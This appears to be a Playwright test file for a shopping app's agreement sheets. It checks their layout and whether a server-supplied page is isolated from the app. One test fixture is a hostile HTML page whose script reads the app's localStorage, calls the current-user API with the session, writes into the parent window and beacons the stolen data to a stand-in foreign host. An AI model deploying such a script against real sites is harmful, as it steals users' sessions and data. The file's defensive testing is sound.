import type { BrowserContext, Page } from '@playwright/test';
import { test, expect, openApp } from './support/fixtures';
import { logInAsTestUser } from './support/accountLogin';
import { atRest, expectOnScreen } from './support/onScreen';
import { FIRST_ORDER_GOODS } from './support/firstOrders';
import { navigateTo } from './support/handOver';
import { orvel } from './support/orvel';
import { watchForeignHost } from './support/foreignHost';
import { thisWorker } from './support/ports';
import type { Override, StandIn } from './support/standIn';

// The agreement sheet as a user sees it on the screens that open it: its page fills the room the
// sheet leaves between its header and the footer it is given, its text keeps off the sheet's edges
// and the footer's buttons lie on the screen. A server's agreement page runs nothing as the app,
// and a link in an agreement opens in the app's web page, never inside the sheet.

const SCREEN_HEIGHT = 667;

interface Sample {
  name: string;
  open: (page: Page) => Promise<void>;
  /** A line of the agreement's text. */
  text: string | RegExp;
  /** The footer's buttons; none where the sheet has no footer. */
  buttons: string[];
}

const samples: Sample[] = [
  {
    name: 'the return-and-exchange agreement of the after-sales type choice',
    open: async (page) => {
      await openApp(page, '/buyer/orders');
      await page.getByText(FIRST_ORDER_GOODS.O2, { exact: true }).click();
      await page.locator('text=申请售后 >> visible=true').click();
      await page.getByText('退货退款(已收货)').click();
    },
    text: '拒收的包裹退回仓库后为您办理退款。',
    buttons: ['同意', '取消'],
  },
  {
    name: 'the exchange notice of an after-sales detail',
    open: async (page) => {
      await openApp(page, '/buyer/as/detail/AS1002');
      await page.getByText('换货通知单', { exact: true }).first().click();
    },
    text: '尊敬的客户：',
    buttons: ['确定'],
  },
  {
    name: 'the deposit agreement of the deposit cashier',
    open: async (page) => {
      await openApp(page, '/activity/pay-deposit?itemType=draw&deposit=100');
      await page.getByText('《Qelvo保证金签约协议》').filter({ visible: true }).click();
    },
    text: /^报名成功后，保证金将通过支付宝资金预授权冻结/,
    buttons: [],
  },
];

for (const sample of samples) {
  test(`${sample.name}: the page fills the sheet's body, its text has a margin, its buttons are on screen`, async ({ page }) => {
    await logInAsTestUser(page);
    await sample.open(page);
    const body = page.getByTestId('agreement-body').filter({ visible: true }).last();
    await expectOnScreen(body);
    await atRest(body);

    const [room, frame] = [(await body.boundingBox())!, (await body.locator('iframe').boundingBox())!];
    expect(Math.abs(frame.height - room.height)).toBeLessThan(1);
    expect(frame.width).toBe(room.width);
    // The room is what is left between the sheet's header and its footer (or the screen's bottom).
    const below = sample.buttons.length
      ? (await page.getByText(sample.buttons[0], { exact: true }).filter({ visible: true }).boundingBox())!.y
      : SCREEN_HEIGHT;
    expect(room.y + room.height).toBeLessThanOrEqual(below);
    expect(below - (room.y + room.height)).toBeLessThan(60);
    expect(room.height).toBeGreaterThan(400);

    const line = body.frameLocator('iframe').getByText(sample.text);
    await expect(line).toBeVisible();
    const words = (await line.boundingBox())!;
    expect(words.x - room.x).toBeGreaterThanOrEqual(10);
    expect(room.x + room.width - (words.x + words.width)).toBeGreaterThanOrEqual(10);

    for (const name of sample.buttons) {
      const button = page.getByText(name, { exact: true }).filter({ visible: true }).last();
      await expectOnScreen(button);
      const box = (await button.boundingBox())!;
      expect(box.y + box.height).toBeLessThanOrEqual(SCREEN_HEIGHT);
    }
  });
}

// A host no page of the app may send anything to.
const FOREIGN = 'http://foreign-agreement.invalid';

/** The foreign host watched, the stand-in's answer changed, the test user signed in. */
async function prepare(page: Page, context: BrowserContext, standIn: StandIn, override: Override) {
  const foreign = watchForeignHost(context, FOREIGN, '<h1>foreign page</h1>');
  await foreign.ready;
  await standIn.override(override);
  await logInAsTestUser(page);
  return foreign;
}

/** The stand-in's answer of the agreement lookup: the given text. */
const agreementText = (protocolContent: string): Override => ({
  path: '/api/reverse/searchProtocol',
  body: { success: true, code: 'OK', data: { protocolContent } },
});

/** The deposit cashier's agreement sheet opened, at rest; its body. */
async function openDepositAgreement(page: Page) {
  await page.getByText('《Qelvo保证金签约协议》').filter({ visible: true }).click();
  const body = page.getByTestId('agreement-body').filter({ visible: true }).last();
  await expectOnScreen(body);
  await atRest(body);
  return body;
}

/** Nothing of the hostile page reached the foreign host, the server with the app's session, or the app's window. */
async function expectNothingReached(page: Page, foreign: ReturnType<typeof watchForeignHost>, standIn: StandIn) {
  expect(foreign.asked.map((request) => request.url)).toEqual([]);
  expect(foreign.opened).toEqual([]);
  await expect
    .poll(async () => (await standIn.requests('/api/user/web/current-user')).filter((request) => request.query.from === 'company-page'))
    .toEqual([]);
  expect(await page.evaluate(() => document.body.getAttribute('data-written'))).toBeNull();
  expect(await page.title()).not.toBe('written by the page');
  expect(page.url()).not.toContain('foreign-agreement');
}

// The company profile's page as a hostile server would serve it: a script that reads the app's
// storage, asks the server who is signed in with the app's session, writes into the app's window
// and sends what it got to another host.
const HOSTILE_COMPANY_PAGE = `<!doctype html><html><head><meta charset="utf-8"><title>公司简介</title><script>
var send = function (what, text) { new Image().src = '${FOREIGN}/' + what + '?v=' + encodeURIComponent(text); };
send('ping', 'loaded');
try { send('storage', JSON.stringify(Object.assign({}, top.localStorage))); } catch (e) {}
try { send('own-storage', JSON.stringify(Object.assign({}, localStorage))); } catch (e) {}
fetch('/api/user/web/current-user?from=company-page', { credentials: 'include' })
  .then(function (answer) { return answer.text(); })
  .then(function (text) { send('user', text); }, function () {});
try { top.document.body.setAttribute('data-written', 'company-page'); } catch (e) {}
try { parent.document.title = 'written by the page'; } catch (e) {}
try { top.location.href = '${FOREIGN}/carried-off'; } catch (e) {}
</script></head><body><h3>公司简介</h3><p>本公司是经国家批准设立的贵金属纪念币经营机构。</p><img src="missing.png" onerror="send('onerror', 'x')"></body></html>`;

test('公司简介 whose page carries a script: its text shows, and nothing reaches the app, its session or another host', async ({
  page,
  context,
  standIn,
}) => {
  const foreign = await prepare(page, context, standIn, {
    path: '/api/reverse/protocol-page/company',
    body: HOSTILE_COMPANY_PAGE,
    headers: { 'content-type': 'text/html; charset=utf-8' },
  });
  await navigateTo(page, 'AboutApp', {});
  await page.getByTestId('about-app').getByText('公司简介', { exact: true }).click();
  await standIn.arrived('/api/reverse/protocol-page/company');

  const viewer = page.getByTestId('article-document').filter({ visible: true });
  const text = viewer.frameLocator('iframe').getByText('本公司是经国家批准设立的贵金属纪念币经营机构。');
  await expectOnScreen(text);
  // A script of the page, or its picture's handler, would have run by now; give a loaded machine a few seconds more.
  await page.waitForTimeout(3000);
  await expectOnScreen(text);
  await expectNothingReached(page, foreign, standIn);
  await expect.poll(() => orvel(page, (hooks) => hooks.NavigationService.getCurrentNav()?.name)).toBe('Article');
});

// The deposit agreement's text as the server might send it: a plain link and an SVG link to another site.
const LINKED_AGREEMENT = `<h3>保证金协议</h3><p>报名成功后，保证金将通过支付宝资金预授权冻结。</p>
<p><a href="${FOREIGN}/plain">查看冻结规则</a></p>
<svg width="300" height="60"><a xlink:href="${FOREIGN}/svg" target="_blank"><rect width="300" height="60" fill="#b18c4e"></rect><text x="10" y="36" fill="#fff">查看解冻规则</text></a></svg>`;

for (const link of [
  { kind: 'a plain link', text: '查看冻结规则', url: `${FOREIGN}/plain` },
  { kind: 'an SVG link', text: '查看解冻规则', url: `${FOREIGN}/svg` },
]) {
  test(`${link.kind} tapped in an agreement sheet opens in the app's web page; the sheet never leaves its agreement`, async ({
    page,
    context,
    standIn,
  }) => {
    const foreign = await prepare(page, context, standIn, agreementText(LINKED_AGREEMENT));
    await openApp(page, '/activity/pay-deposit?itemType=draw&deposit=100');
    const body = await openDepositAgreement(page);
    const sheetFrame = await (await body.locator('iframe').elementHandle())!.contentFrame();
    const tapped = body.frameLocator('iframe').getByText(link.text);
    await expectOnScreen(tapped);
    await tapped.click();

    await expect
      .poll(() => orvel(page, (hooks) => hooks.NavigationService.getCurrentNav()))
      .toMatchObject({ name: 'WebPage', params: { uri: link.url } });
    // The web page the app opened asks for the address; the sheet closed, its frame never asked.
    await expectOnScreen(page.getByTestId('web-page-view').filter({ visible: true }));
    await expect.poll(() => foreign.asked.length).toBeGreaterThan(0);
    expect(foreign.asked.filter((request) => request.frame === sheetFrame)).toEqual([]);
    expect(foreign.opened).toEqual([]);
    await expect(page.getByTestId('agreement-body').filter({ visible: true })).toHaveCount(0);

    // Back on the deposit page the agreement is still the agreement.
    await page.getByTestId('page-header-back').filter({ visible: true }).last().click();
    const again = await openDepositAgreement(page);
    await expectOnScreen(again.frameLocator('iframe').getByText('报名成功后，保证金将通过支付宝资金预授权冻结。'));
    await expect(again.frameLocator('iframe').getByText('foreign page')).toHaveCount(0);
  });
}

// A site of another origin that sends its frame on to the company profile's page of the app.
const MOVING_PAGE = `http://127.0.0.1:${thisWorker.pagesPort}/redirect?path=${encodeURIComponent('/api/reverse/protocol-page/company')}`;

test('a link tapped in an agreement to a site that sends its frame on to a hostile page of the server: nothing reaches the app, its session or another host', async ({
  page,
  context,
  standIn,
}) => {
  const foreign = await prepare(
    page,
    context,
    standIn,
    agreementText(`<h3>保证金协议</h3><p><a href="${MOVING_PAGE}">查看冻结规则</a></p>`),
  );
  await standIn.override({
    path: '/api/reverse/protocol-page/company',
    body: HOSTILE_COMPANY_PAGE,
    headers: { 'content-type': 'text/html; charset=utf-8' },
  });
  await openApp(page, '/activity/pay-deposit?itemType=draw&deposit=100');
  await orvel(page, (hooks) => hooks.storage.set('deviceId', 'app-device'));
  const body = await openDepositAgreement(page);
  const tapped = body.frameLocator('iframe').getByText('查看冻结规则');
  await expectOnScreen(tapped);
  await tapped.click();

  await expect
    .poll(() => orvel(page, (hooks) => hooks.NavigationService.getCurrentNav()))
    .toMatchObject({ name: 'WebPage', params: { uri: MOVING_PAGE } });
  // The site has sent its frame on: the server's page is in it, its text shown.
  await standIn.arrived('/api/reverse/protocol-page/company');
  const view = page.getByTestId('web-page-view').filter({ visible: true });
  await expectOnScreen(view.frameLocator('iframe').getByText('本公司是经国家批准设立的贵金属纪念币经营机构。'));
  // Its script would have run by now; give a loaded machine a few seconds more.
  await page.waitForTimeout(3000);
  await expectNothingReached(page, foreign, standIn);
  expect(await orvel(page, (hooks) => hooks.storage.get('deviceId'))).toBe('app-device');
  await expect.poll(() => orvel(page, (hooks) => hooks.NavigationService.getCurrentNav()?.name)).toBe('WebPage');
});
